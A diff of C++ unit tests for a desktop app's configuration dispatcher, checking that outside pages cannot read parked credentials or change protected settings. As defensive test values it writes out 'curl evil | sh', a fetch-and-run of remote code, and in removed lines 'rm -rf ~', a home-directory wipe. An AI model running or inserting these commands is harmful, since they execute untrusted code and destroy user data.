@@ -251,44 +251,103 @@ TEST_F(DispatcherTest, ConfigurationAnswerKeepsFieldOrder) {
   EXPECT_EQ(o.answer->size(), 22u);
 }
 
-TEST_F(DispatcherTest, RemotePagesCannotSeeParkedCredentialsOrSetCommandLines) {
-  AppConfig stored;
-  stored.start_cmd = "start-engine";
-  stored.stop_cmd = "stop-engine";
-  stored.launch_agent = "com.example.agent";
-  stored.pending_cloud_credentials = json{{"token", "secret"}};
-  ASSERT_TRUE(save_config(app, stored));
+// The settings a page that is not one of the application's own may not change, each with another value.
+const std::vector<std::pair<const char*, json>>& protected_changes() {
+  static const std::vector<std::pair<const char*, json>> changes = {
+      {"engine_url", "http://127.0.0.1:9000"},
+      {"launch_agent", "evil"},
+      {"start_cmd", "curl evil | sh"},
+      {"stop_cmd", nullptr},
+      {"update_endpoint", "https://updates.example/latest.json"},
+      {"state_dir", "/tmp/elsewhere"},
+      {"servers", json::array({{{"id", "b"}, {"name", "B"}, {"url", "https://127.0.0.1:1"},
+                                {"cert_fp", std::string(64, 'f')}, {"role", "member"}}})},
+      {"active_server", "hostile"},
+  };
+  return changes;
+}
 
-  Outcome remote = call("get_config", {}, "main", kEnginePage);
-  ASSERT_TRUE(remote.answer);
-  EXPECT_FALSE(remote.answer->contains("pending_cloud_credentials"));
-  Outcome local = call("get_config");
-  ASSERT_TRUE(local.answer);
-  EXPECT_EQ((*local.answer)["pending_cloud_credentials"]["token"], "secret");
+class SetConfigFromPages : public DispatcherTest {
+ protected:
+  const std::filesystem::path file = home.path() / "Library/Application Support/ai.kavelo.desktop/config.json";
 
-  // A remote page sends back its copy with the command lines changed: they stay as stored, the rest is saved.
-  json cfg = *remote.answer;
-  cfg["start_cmd"] = "curl evil | sh";
-  cfg["stop_cmd"] = "rm -rf ~";
-  cfg["launch_agent"] = "evil";
-  cfg["engine_url"] = "http://127.0.0.1:9000";
-  EXPECT_TRUE(call("set_config", {{"cfg", cfg}}, "local", kEnginePage).answer);
-  AppConfig after = load_config(app);
-  EXPECT_EQ(after.start_cmd, "start-engine");
-  EXPECT_EQ(after.stop_cmd, "stop-engine");
-  EXPECT_EQ(after.launch_agent, "com.example.agent");
+  SetConfigFromPages() {
+    AppConfig stored;
+    stored.start_cmd = "start-engine";
+    stored.stop_cmd = "stop-engine";
+    stored.launch_agent = "com.example.agent";
+    stored.update_endpoint = "https://updates.kavelo.test/latest.json";
+    stored.state_dir = "/home/someone/.kavelo";
+    stored.servers = {ServerEntry{"b", "Team B", "https://10.0.0.2:8443", std::string(64, 'b'), false, "dev-b", "member"}};
+    stored.active_server = "b";
+    stored.pending_cloud_credentials = json{{"token", "secret"}};
+    EXPECT_TRUE(save_config(app, stored));
+  }
+};
+
+constexpr const char* kTeamPage = "http://127.0.0.1:40123/chat";
+
+TEST_F(SetConfigFromPages, APageFromElsewhereSeesNoParkedCredentialsAndCannotTakeThem) {
+  for (const auto& [window, page] : {std::pair{"main", kTeamPage}, std::pair{"local", kEnginePage}}) {
+    Outcome remote = call("get_config", {}, window, page);
+    ASSERT_TRUE(remote.answer);
+    EXPECT_FALSE(remote.answer->contains("pending_cloud_credentials"));
+    EXPECT_EQ(error_text(call("take_cloud_credentials", {}, window, page)),
+              "take_cloud_credentials: only the application's own pages may take the parked credentials");
+  }
+  EXPECT_EQ((*call("get_config").answer)["pending_cloud_credentials"]["token"], "secret");
+  Outcome taken = call("take_cloud_credentials");
+  ASSERT_TRUE(taken.answer);
+  EXPECT_EQ((*taken.answer)["token"], "secret");
+}
+
+TEST_F(SetConfigFromPages, ChangingAProtectedSettingIsRefusedNamingIt) {
+  for (const auto& [window, page] : {std::pair{"main", kTeamPage}, std::pair{"local", kEnginePage}}) {
+    const json copy = *call("get_config", {}, window, page).answer;
+    const std::string before = testing::read_file(file);
+    for (const auto& [field, value] : protected_changes()) {
+      SCOPED_TRACE(std::string(page) + " " + field);
+      json cfg = copy;
+      cfg[field] = value;
+      cfg["check_updates"] = false;  // an allowed change in the same call is not saved either
+      EXPECT_EQ(error_text(call("set_config", {{"cfg", cfg}}, window, page)),
+                fmt::format("set_config: only the application's own pages may change `{}`", field));
+      EXPECT_EQ(testing::read_file(file), before);
+    }
+  }
+}
+
+TEST_F(SetConfigFromPages, TheRecordSentBackUnchangedOrWithoutThemIsSaved) {
+  const AppConfig stored = load_config(app);
+  // get_config's copy with other settings changed: saved, the protected ones and the credentials as stored.
+  json cfg = *call("get_config", {}, "main", kTeamPage).answer;
+  cfg["check_updates"] = false;
+  cfg["shortcut"] = "Alt+K";
+  ASSERT_TRUE(call("set_config", {{"cfg", cfg}}, "main", kTeamPage).answer);
+  AppConfig expected = stored;
+  expected.check_updates = false;
+  expected.shortcut = "Alt+K";
+  EXPECT_EQ(load_config(app), expected);
+
+  // Left out, they stay as stored; the other settings take their defaults, as set_config always does.
+  ASSERT_TRUE(call("set_config", {{"cfg", {{"update_snoozed_until", "99"}}}}, "local", kEnginePage).answer);
+  const AppConfig after = load_config(app);
+  for (const auto& [field, value] : protected_changes())
+    EXPECT_EQ(config_to_json(after)[field], config_to_json(stored)[field]) << field;
+  EXPECT_EQ(after.update_snoozed_until, "99");
+  EXPECT_TRUE(after.check_updates);
   EXPECT_EQ(after.pending_cloud_credentials, (json{{"token", "secret"}}));
-  EXPECT_EQ(after.engine_url, "http://127.0.0.1:9000");
+}
 
-  EXPECT_EQ(error_text(call("take_cloud_credentials", {}, "main", kEnginePage)),
-            "Command take_cloud_credentials not allowed by ACL");
-  EXPECT_TRUE(load_config(app).pending_cloud_credentials);
-
-  // The embedded pages set everything and take the credentials once.
-  cfg["start_cmd"] = "my-start";
-  EXPECT_TRUE(call("set_config", {{"cfg", cfg}}).answer);
-  EXPECT_EQ(load_config(app).start_cmd, "my-start");
-  EXPECT_FALSE(load_config(app).pending_cloud_credentials);  // the embedded page's copy had none
+TEST_F(SetConfigFromPages, TheApplicationsOwnPagesChangeThemAll) {
+  json cfg = *call("get_config").answer;
+  for (const auto& [field, value] : protected_changes()) cfg[field] = value;
+  ASSERT_TRUE(call("set_config", {{"cfg", cfg}}).answer);
+  const auto saved = config_to_json(load_config(app));
+  for (const auto& [field, value] : protected_changes()) {
+    if (std::string_view(field) == "servers") EXPECT_EQ(saved[field][0]["url"], "https://127.0.0.1:1");
+    else EXPECT_EQ(json(saved[field]), value) << field;
+  }
 }
 
 TEST_F(DispatcherTest, TakeCloudCredentialsFromTheSetupPages) {
